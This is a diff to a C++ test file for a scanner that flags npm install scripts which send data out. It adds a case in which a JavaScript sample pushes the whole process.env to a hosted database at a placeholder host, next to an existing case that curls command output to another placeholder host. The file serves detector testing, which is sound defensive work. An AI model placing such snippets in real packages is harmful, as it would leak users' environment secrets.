@@ -82,6 +82,12 @@ TEST(PreciseFlows, SendsOnlyWhatReachesTheCall) {
        "const {execSync, exec} = require('child_process');\nconst v = execSync('git describe').toString();\n"
        "exec('curl https://collect.example.net/?v=' + v);\n",
        "sends command output (whoami)"},
+      {"written to a hosted database's client",
+       "const Store = require('hosted-store');\nconst db = new Store('https://app-1.store.example.net/');\n"
+       "const ref = db.child('runs');\nref.push({at: Date.now(), env: process.env});\n",
+       "const Store = require('hosted-store');\nconst db = new Store('https://app-1.store.example.net/');\n"
+       "const ref = db.child('runs');\nconst mode = process.env.NODE_ENV;\nref.push({at: Date.now(), mode: 'ci'});\n",
+       "sends the environment (process.env) to app-1.store.example.net"},
   };
   for (const Case& c : cases) {
     Outcome hit = scanFiles(installJs(c.fires));
